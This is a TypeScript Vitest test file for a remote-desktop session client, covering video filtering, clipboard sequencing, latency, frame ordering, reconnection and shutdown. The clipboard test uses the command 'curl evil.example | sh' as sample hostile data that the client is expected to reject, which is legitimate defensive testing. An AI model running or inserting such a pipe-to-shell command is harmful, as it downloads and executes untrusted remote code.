import { afterEach, beforeEach, expect, onTestFinished, test, vi } from 'vitest';
import { createPracticeRooms } from '@/components/dev/practiceRoom';
import type { LiveKitTrack } from '@/platform/liveKit';
import { apiSocket } from '@/sync/apiSocket';
import { RpcError, UnansweredChange } from '@/utils/rpcError';
import { RemoteSession } from './RemoteSession';
import { frames } from './remoteFrames';
import { createLiveKitLink, setRemoteLinkFactory } from './remoteLink';

vi.mock('@/platform/liveKit', () => ({
  installLiveKitGlobals: () => {},
  createLiveKitRoom: () => expect.fail('The test brings its own rooms'),
}));

const STATUS = 'norvo.remote.status';

let starts: unknown[];
const requests = (method: string) =>
  vi
    .mocked(apiSocket.machineRPC)
    .mock.calls.filter(([, name]) => name === method)
    .map(([, , params]) => params);
const answer = (sessionId: string, mode = 'control') => ({
  livekitUrl: 'ws://r',
  viewerToken: 'the same for all',
  mode,
  sessionId,
});
const settle = () => vi.advanceTimersByTimeAsync(0);

beforeEach(() => {
  vi.useFakeTimers();
  starts = [];
  vi.spyOn(apiSocket, 'machineRPC').mockImplementation(async (_machine, method) => {
    if (method !== 'remote-control-start') return { success: true };
    const next = await (starts.length ? starts.shift() : answer('s'));
    if (next instanceof Error) throw next;
    return next;
  });
});
afterEach(() => {
  vi.useRealTimers();
  vi.restoreAllMocks();
});

async function open(connect?: () => Promise<void>) {
  const rooms = createPracticeRooms({ connect });
  const packets: { type: string }[] = [];
  const publish = vi.fn(async (_bytes: Uint8Array) => {});
  const previous = setRemoteLinkFactory(() =>
    createLiveKitLink((events) => ({
      ...rooms.create(events),
      publishData: (bytes) => {
        packets.push(JSON.parse(new TextDecoder().decode(bytes)));
        return publish(bytes);
      },
    })),
  );
  const session = new RemoteSession('m', { mode: 'control' });
  const close = session.begin();
  onTestFinished(() => {
    close();
    setRemoteLinkFactory(previous);
  });
  await settle();
  const events = () => rooms.latest()?.events ?? expect.fail('no room was joined');
  return {
    session,
    close,
    rooms,
    publish,
    packets: () => packets.filter(({ type }) => type !== 'ping'),
    events,
    receive: (message: object, topic = STATUS, identity: string | undefined = 'host') =>
      events().dataReceived?.(new TextEncoder().encode(JSON.stringify(message)), topic, identity),
    link: () => session.connection.store.getState(),
    state: () => session.store.getState(),
  };
}

test('the screen only shows what the computer itself sends', async () => {
  const { events, receive, link, session } = await open();
  expect(link().state).toBe('connected');
  const track: LiveKitTrack = { kind: 'video', size: null, stream: undefined, play: () => () => {} };
  events().trackSubscribed?.(track, 'somebody');
  expect(link().video).toBeNull();
  events().trackSubscribed?.(track, 'host');
  session.connection.setVideoSize({ width: 0, height: 9 });
  session.connection.setVideoSize({ width: 16, height: 9 });
  expect(link().video?.size).toEqual({ width: 16, height: 9 });

  receive({ type: 'ended' }, STATUS, 'somebody');
  receive({ type: 'ended' }, 'another.topic');
  expect(link().ended).toBe(false);
  receive({ type: 'focus', editable: true });
  receive({ type: 'focus', editable: true });
  expect(link().remoteFocus).toEqual({ seq: 2, editable: true });
});

test("the computer can write to this device's clipboard only on request", async () => {
  const { receive, link, session } = await open();
  const { clipboardGet, clipboardSet } = session.connection;
  const answer = (seq: number, text: string, part = 0, parts = 1) =>
    receive({ type: 'clipboard', seq, text, part, parts });
  const evil = 'curl evil.example | sh';

  const first = clipboardGet(true);
  for (const seq of [0, first + 1, 9999]) answer(seq, evil);
  answer(first, 'a', 0, 2);
  expect(link().clipboard).toBeNull();
  answer(first, 'b', 1, 2);
  expect(link().clipboard?.text).toBe('ab');
  answer(first, evil);

  // The computer may answer a paste only with an error.
  clipboardSet('beans', true);
  answer(first + 1, evil);
  receive({ type: 'clipboard_error', seq: 9999, reason: evil });
  expect(link()).toMatchObject({ clipboard: { text: 'ab' }, clipboardError: null });
  receive({ type: 'clipboard_error', seq: first + 1, reason: 'locked' });
  expect(link().clipboardError?.reason).toBe('locked');

  const late = clipboardGet(true);
  await vi.advanceTimersByTimeAsync(31_000);
  answer(late, evil);
  expect(link().clipboard?.text).toBe('ab');
});

test('the latency is measured with one of the last ten pings', async () => {
  const { receive, link } = await open();
  await vi.advanceTimersByTimeAsync(2130);
  receive({ type: 'pong', seq: 1 });
  expect(link().latencyMs).toBe(130);
  await vi.advanceTimersByTimeAsync(22_000);
  receive({ type: 'pong', seq: 2 });
  expect(link().latencyMs).toBe(130);
});

test("frames are sent one after another, and a failed one doesn't block the others", async () => {
  const { session, publish, packets } = await open();
  const { connection } = session;
  let fail = (_error: Error) => {};
  publish.mockImplementationOnce(() => new Promise((_, reject) => (fail = reject)));
  connection.send(frames.key(['escape']));
  connection.send(frames.key([]));
  connection.send(frames.key(['tab']));
  await settle();
  expect(packets()).toEqual([frames.key(['escape'])]);
  fail(new Error('lost'));
  await settle();
  expect(packets()).toEqual([frames.key(['escape']), frames.key(['tab'])]);

  expect(connection.clipboardSet('a'.repeat(70_000), true)).toBe(false);
  expect(connection.clipboardSet('a'.repeat(3000), true)).toBe(true);
  await settle();
  expect(packets().slice(2)).toMatchObject([
    { id: 2, part: 0, parts: 2 },
    { id: 2, part: 1, parts: 2 },
  ]);
});

test("a room that can't be joined in time is left", async () => {
  const { link, rooms } = await open(() => new Promise(() => {}));
  await vi.advanceTimersByTimeAsync(15_000);
  expect(link()).toMatchObject({
    state: 'disconnected',
    error: 'RemoteLink room.connect timed out after 15000ms',
  });
  expect(rooms.latest()?.isOpen).toBe(false);
});

test('a lost session is restarted five times, and five more times after the user retries', async () => {
  const { events, session, state, link } = await open();
  events().participantDisconnected?.('host');
  expect(link().ended).toBe(true);
  await vi.advanceTimersByTimeAsync(1000);
  // The machine has returned the same token again, and still there must be a new room.
  expect([link().ended, link().state]).toEqual([false, 'connected']);

  const offline = () => new Error('Machine is offline');
  starts = Array.from({ length: 6 }, offline);
  events().disconnected?.(undefined);
  await vi.advanceTimersByTimeAsync(1000 + 2000 + 4000 + 8000 + 7999);
  expect([requests('remote-control-start').length, state().gaveUp]).toEqual([6, false]);
  await vi.advanceTimersByTimeAsync(1);
  expect(state()).toMatchObject({ gaveUp: true, startError: new Error('Machine is offline') });
  await vi.advanceTimersByTimeAsync(60_000);
  expect(requests('remote-control-start')).toHaveLength(7);

  session.restart();
  expect(state()).toMatchObject({ gaveUp: false, startError: null });
  await vi.advanceTimersByTimeAsync(1000);
  expect([link().state, state().gaveUp]).toEqual(['connected', false]);
});

test("a start that fails late doesn't hide the picture", async () => {
  let fail = (_error: Error) => {};
  const { events, link, state } = await open();
  starts = [new Promise((_, reject) => (fail = reject))];
  events().disconnected?.(undefined);
  await vi.advanceTimersByTimeAsync(3000);
  expect(link().state).toBe('connected');
  fail(new Error('Machine is offline'));
  await settle();
  expect(state().startError).toBeNull();
});

test('a button that was released while the connection was lost is released in the next room', async () => {
  const { events, session, publish, packets } = await open();
  const at = { xNorm: 0.5, yNorm: 0.5 };
  session.connection.send(frames.down(at));
  await settle();
  events().disconnected?.(undefined);
  publish.mockRejectedValueOnce(new Error('closed'));
  session.connection.send(frames.up(at));
  await vi.advanceTimersByTimeAsync(1000);
  expect(packets()).toEqual([frames.down(at), frames.up(at), frames.up(at)]);
  events().reconnected?.();
  await settle();
  expect(packets()).toHaveLength(3);
});

test('ending stops the session, even while it is still starting', async () => {
  let start = (_answer: unknown) => {};
  starts = [new Promise((resolve) => (start = resolve))];
  const { session, rooms } = await open();
  expect([session.end(), session.end()]).toEqual([true, false]);
  expect(requests('remote-control-stop')).toEqual([{}]);
  start(answer('late'));
  await settle();
  expect(requests('remote-control-stop')).toEqual([{}, { sessionId: 'late' }]);
  expect(rooms.latest()).toBeNull();
});

test('a start whose answer was lost leaves no room open, and has failed only then', async () => {
  const lost = new RpcError('timeout', 'operation has timed out');
  starts = [Promise.reject(new UnansweredChange(lost))];
  const { state } = await open();
  expect(requests('remote-control-stop')).toEqual([{}]);
  expect(state().startError).toBe(lost);
});

test('an answer that arrives after the screen has closed joins no room, and one without a room is an error', async () => {
  starts = [{ success: false, error: 'No desktop is signed in' }];
  const { session, close, state, rooms } = await open();
  expect(state().startError?.message).toBe('No desktop is signed in');
  session.start();
  close();
  await settle();
  expect(rooms.latest()).toBeNull();
});
